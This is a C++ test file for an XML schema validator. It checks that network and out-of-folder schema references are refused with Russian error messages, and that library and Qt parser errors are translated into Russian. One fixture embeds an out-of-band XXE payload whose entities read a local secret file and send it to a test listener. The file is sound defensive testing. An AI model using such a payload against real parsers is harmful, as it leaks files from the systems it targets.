// A schema is outside input: what it includes, imports or names as a DTD is
// read only from its own folder, never over the network, and every refusal
// names the schema and the reference in Russian. The errors of the schema
// check and of the reading of a document are told in Russian with the
// element, the rule and the line.
#include "core/XmlChars.h"
#include "core/XmlUtils.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QXmlStreamReader>
#include <atomic>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <thread>
#include <unistd.h>

namespace {

void WriteSchemaFile(const QString& Path, const QByteArray& Text)
{
    QFile f(Path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(Text);
}

// A listener on 127.0.0.1 (port 0) that counts the connections it is offered.
class SchemaPortListener {
public:
    SchemaPortListener()
    {
        fd = socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        a.sin_port = 0;
        bind(fd, reinterpret_cast<sockaddr*>(&a), sizeof a);
        listen(fd, 16);
        socklen_t n = sizeof a;
        getsockname(fd, reinterpret_cast<sockaddr*>(&a), &n);
        port = ntohs(a.sin_port);
        worker = std::thread([this] {
            while (!stop) {
                pollfd p{fd, POLLIN, 0};
                if (poll(&p, 1, 50) > 0) {
                    const int c = accept(fd, nullptr, nullptr);
                    if (c >= 0) {
                        ++connections;
                        close(c);
                    }
                }
            }
        });
    }
    ~SchemaPortListener()
    {
        stop = true;
        worker.join();
        close(fd);
    }
    int fd = -1;
    int port = 0;
    std::atomic<int> connections{0};

private:
    std::atomic<bool> stop{false};
    std::thread worker;
};

const QByteArray kSchemaHead = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n";
const QByteArray kSchemaOpen = "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">\n";
const QByteArray kSchemaElement = "<xs:element name=\"order\" type=\"xs:string\"/>\n";

TEST(XmlSchemaReading, ReferencesOutsideTheFolderAreRefused)
{
    SchemaPortListener listener;
    ASSERT_GT(listener.port, 0);
    const QByteArray net = "http://127.0.0.1:" + QByteArray::number(listener.port);
    QTemporaryDir folder, outside;
    const QString secret = outside.filePath("secret.txt");
    WriteSchemaFile(secret, "ONE-LINE-SECRET-7731\n");
    WriteSchemaFile(outside.filePath("evil.xsd"), kSchemaHead + kSchemaOpen + "</xs:schema>\n");
    WriteSchemaFile(folder.filePath("base.xsd"), kSchemaHead + kSchemaOpen + "<xs:simpleType name=\"code\"><xs:restriction base=\"xs:string\"/></xs:simpleType>\n</xs:schema>\n");
    // An included schema that tries to send a local file out through its DTD.
    WriteSchemaFile(folder.filePath("leaky.xsd"), kSchemaHead + "<!DOCTYPE xs:schema [\n<!ENTITY % file SYSTEM \"file://" + secret.toUtf8() +
                                           "\">\n<!ENTITY % send SYSTEM \"" + net + "/leak?%file;\">\n%send;\n]>\n" +
                                           kSchemaOpen + "</xs:schema>\n");
    WriteSchemaFile(folder.filePath("middle.xsd"), kSchemaHead + kSchemaOpen + "<xs:include schemaLocation=\"" + net + "/inner.xsd\"/>\n</xs:schema>\n");
    const struct {
        const char* Name;
        QByteArray Root;  // what root.xsd holds between its opening and its element
        QString Said;     // the refusal, %1 the listener's address
    } cases[] = {
        {"include over http", "<xs:include schemaLocation=\"" + net + "/a.xsd\"/>\n",
         "Схема «root.xsd» ссылается на «%1/a.xsd»: по сети схемы не загружаются"},
        {"import over http", "<xs:import namespace=\"urn:x\" schemaLocation=\"" + net + "/b.xsd\"/>\n",
         "Схема «root.xsd» ссылается на «%1/b.xsd»: по сети схемы не загружаются"},
        {"file outside the folder", "<xs:include schemaLocation=\"file://" + outside.filePath("evil.xsd").toUtf8() + "\"/>\n",
         "Схема «root.xsd» ссылается на «file://" + outside.filePath("evil.xsd") + "»: файл вне папки схем «" + folder.path() +
             "» не читается"},
        {"relative name leaving the folder", "<xs:include schemaLocation=\"../" + QDir(outside.path()).dirName().toUtf8() + "/evil.xsd\"/>\n",
         "Схема «root.xsd» ссылается на «" + outside.filePath("evil.xsd") + "»: файл вне папки схем «" + folder.path() + "» не читается"},
        {"include over http one level down", "<xs:include schemaLocation=\"middle.xsd\"/>\n",
         "Схема «middle.xsd» ссылается на «%1/inner.xsd»: по сети схемы не загружаются"},
        {"entities of an included schema", "<xs:include schemaLocation=\"leaky.xsd\"/>\n", ""},
    };
    const QString xml = folder.filePath("order.xml");
    WriteSchemaFile(xml, "<order>1</order>");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Name);
        const QString root = folder.filePath("root.xsd");
        WriteSchemaFile(root, kSchemaHead + kSchemaOpen + c.Root + kSchemaElement + "</xs:schema>\n");
        const TXsdCheck check = ValidateXmlWithXsd("<order>1</order>", root);
        EXPECT_EQ(check.Kind, TXsdCheck::SchemaUnreadable);
        const QString said = QString(c.Said).replace("%1", QString::fromUtf8(net));
        if (said.isEmpty()) {
            EXPECT_TRUE(check.Message.startsWith("Схема «root.xsd» ссылается на «" + folder.filePath("leaky.xsd") + "»: "))
                << check.Message.toStdString();
            EXPECT_TRUE(check.Message.contains("сущност")) << check.Message.toStdString();
        } else {
            EXPECT_EQ(check.Message, said);
        }
        EXPECT_FALSE(check.Message.contains("ONE-LINE-SECRET"));
        EXPECT_EQ(ValidateXMLFileWithXSD(xml, root), "Ошибка загрузки XSD: " + check.Message);
    }
    // A schema that names a DTD outside is refused naming the schema and the DTD.
    const QString dtd = folder.filePath("dtd.xsd");
    WriteSchemaFile(dtd, kSchemaHead + "<!DOCTYPE xs:schema SYSTEM \"" + net + "/schema.dtd\">\n" + kSchemaOpen + kSchemaElement + "</xs:schema>\n");
    EXPECT_EQ(ValidateXmlWithXsd("<order>1</order>", dtd).Message,
              "Схема «dtd.xsd»: схема называет DTD «" + QString::fromUtf8(net) + "/schema.dtd», DTD в схемах не загружаются");
    // What lies in the folder, named by a relative name, is read.
    const QString good = folder.filePath("good.xsd");
    WriteSchemaFile(good, kSchemaHead + kSchemaOpen + "<xs:include schemaLocation=\"base.xsd\"/>\n<xs:element name=\"order\" type=\"code\"/>\n</xs:schema>\n");
    EXPECT_TRUE(ValidateXmlWithXsd("<order>1</order>", good).Ok()) << ValidateXmlWithXsd("<order>1</order>", good).Message.toStdString();
    EXPECT_EQ(ValidateXMLFileWithXSD(xml, good), "");
    EXPECT_EQ(listener.connections.load(), 0);
}

// The operator's own schemas (a hundred files that include one another by
// relative names) still load and check a document.
TEST(XmlSchemaReading, OperatorSchemasStillLoad)
{
    QDir d(ORV_SOURCE_DIR);
    QString folder;
    for (int up = 0; up < 3 && d.cdUp(); ++up)
        if (QDir(d.filePath("shared/testdata/mdlp-xsd-1.35")).exists()) folder = d.filePath("shared/testdata/mdlp-xsd-1.35");
    if (folder.isEmpty()) GTEST_SKIP() << "no operator schemas beside the checkout";
    const TXsdCheck check = ValidateXmlWithXsd("<documents version=\"1.35\"><other/></documents>", folder + "/documents.xsd");
    EXPECT_EQ(check.Kind, TXsdCheck::Invalid) << check.Message.toStdString();
    EXPECT_EQ(check.Message, "элемент «other»: элемент здесь не ожидается, ожидается: " +
                                 check.Message.section("ожидается: ", 1));
}

// libxml2's words become Russian: the element (and attribute), the rule and
// its values; a message the table does not know is named by its code.
TEST(XmlSchemaReading, LibraryMessagesAreToldInRussian)
{
    const int V = 17;  // XML_FROM_SCHEMASV
    const int P = 1;   // XML_FROM_PARSER
    const struct {
        const char* English;
        int Domain;
        const char* Russian;
    } cases[] = {
        {"Element 'subject_id': [facet 'length'] The value has a length of '13'; this differs from the allowed length of '11'.", V,
         "элемент «subject_id»: длина значения 13, а должна быть 11"},
        {"Element 'n': [facet 'maxInclusive'] The value '12' is greater than the maximum value allowed ('9').", V,
         "элемент «n»: значение «12» больше наибольшего допустимого «9»"},
        {"Element 'p': [facet 'pattern'] The value '12a' is not accepted by the pattern '[0-9]{3}'.", V,
         "элемент «p»: значение «12a» не подходит под шаблон «[0-9]{3}»"},
        {"Element 'e': [facet 'enumeration'] The value 'c' is not an element of the set {'a', 'b'}.", V,
         "элемент «e»: значение «c» не входит в список допустимых: 'a', 'b'"},
        {"Element 'm': [facet 'maxLength'] The value has a length of '4'; this exceeds the allowed maximum length of '3'.", V,
         "элемент «m»: длина значения 4 больше наибольшей допустимой 3"},
        {"Element 'd': '2020' is not a valid value of the atomic type 'xs:dateTime'.", V,
         "элемент «d»: «2020» не является допустимым значением типа dateTime"},
        {"Element 'doc': Missing child element(s). Expected is one of ( n, last ).", V,
         "элемент «doc»: не хватает вложенного элемента, ожидается: n, last"},
        {"Element 'zzz': This element is not expected. Expected is ( last ).", V,
         "элемент «zzz»: элемент здесь не ожидается, ожидается: last"},
        {"Element 'doc': The attribute 'action_id' is required but missing.", V,
         "элемент «doc»: не указан обязательный атрибут «action_id»"},
        {"Element 'doc', attribute 'x': The attribute 'x' is not allowed.", V,
         "элемент «doc», атрибут «x»: атрибут «x» не допускается"},
        {"Element 'other': No matching global declaration available for the validation root.", V,
         "элемент «other»: корневой элемент не описан в схеме"},
        {"Premature end of data in tag doc line 1", P, "документ оборван: не закрыт элемент «doc» из строки 1"},
        {"Extra content at the end of the document", P, "лишний текст после конца документа"},
        {"Start tag expected, '<' not found", P, "нет начального тега: текст не является XML"},
        {"Opening and ending tag mismatch: subject_id line 1 and zz", P,
         "закрывающий тег «zz» не соответствует открытому в строке 1 элементу «subject_id»"},
        {"Something libxml2 says one day", P, "разметка XML нарушена (код 42)"},
        {"Element 'x': a rule of tomorrow", V, "элемент «x»: нарушено правило схемы (код 42)"},
    };
    for (const auto& c : cases) EXPECT_EQ(LibXmlErrorText(QString::fromUtf8(c.English), 42, c.Domain), QString::fromUtf8(c.Russian));
}

// Qt's XML reader says its errors in Russian too, whether or not the
// program's Qt catalogue is loaded.
TEST(XmlSchemaReading, ReaderErrorsAreToldInRussian)
{
    const struct {
        const char* Text;
        const char* Russian;
    } cases[] = {
        {"<a><b></a>", "закрывающий тег не соответствует открытому"},
        {"<a>", "неожиданный конец документа"},
        {"<a/><b/>", "лишний текст после конца документа"},
        {"<a>&x;</a>", "сущность «x» не объявлена"},
    };
    for (const auto& c : cases) {
        QXmlStreamReader r(QByteArray(c.Text));
        while (!r.atEnd()) r.readNext();
        ASSERT_TRUE(r.hasError()) << c.Text;
        EXPECT_EQ(XmlReaderErrorText(r), QString::fromUtf8(c.Russian)) << c.Text;
    }
    EXPECT_EQ(XmlWellFormedError("<a>\n<b></a>"), "строка 2, позиция 7: закрывающий тег не соответствует открытому");
}

// The check itself gives the Russian reason with the line, for a broken
// document and for one that breaks the schema.
TEST(XmlSchemaReading, CheckGivesTheReasonWithTheLine)
{
    QTemporaryDir folder;
    const QString xsd = folder.filePath("doc.xsd");
    WriteSchemaFile(xsd, kSchemaHead + kSchemaOpen +
                   "<xs:element name=\"doc\"><xs:complexType><xs:sequence><xs:element name=\"subject_id\"><xs:simpleType>"
                   "<xs:restriction base=\"xs:string\"><xs:length value=\"11\"/></xs:restriction></xs:simpleType></xs:element>"
                   "</xs:sequence></xs:complexType></xs:element>\n</xs:schema>\n");
    TXsdCheck c = ValidateXmlWithXsd("<doc>\n<subject_id>1234567890123</subject_id>\n</doc>", xsd);
    EXPECT_EQ(c.Kind, TXsdCheck::Invalid);
    EXPECT_EQ(c.Line, 2);
    EXPECT_EQ(c.Message, "элемент «subject_id»: длина значения 13, а должна быть 11");
    c = ValidateXmlWithXsd("<doc>\n<subject_id>12345678901</subject_id>\n", xsd);
    EXPECT_EQ(c.Kind, TXsdCheck::Malformed);
    EXPECT_TRUE(c.Message.startsWith("документ оборван")) << c.Message.toStdString();
    const QString file = folder.filePath("bad.xml");
    WriteSchemaFile(file, "<doc>\n<subject_id>1234567890123</subject_id>\n</doc>");
    EXPECT_EQ(ValidateXMLFileWithXSD(file, xsd),
              "Ошибка загрузки XML: " + file + ", строка 2: элемент «subject_id»: длина значения 13, а должна быть 11");
}

}  // namespace
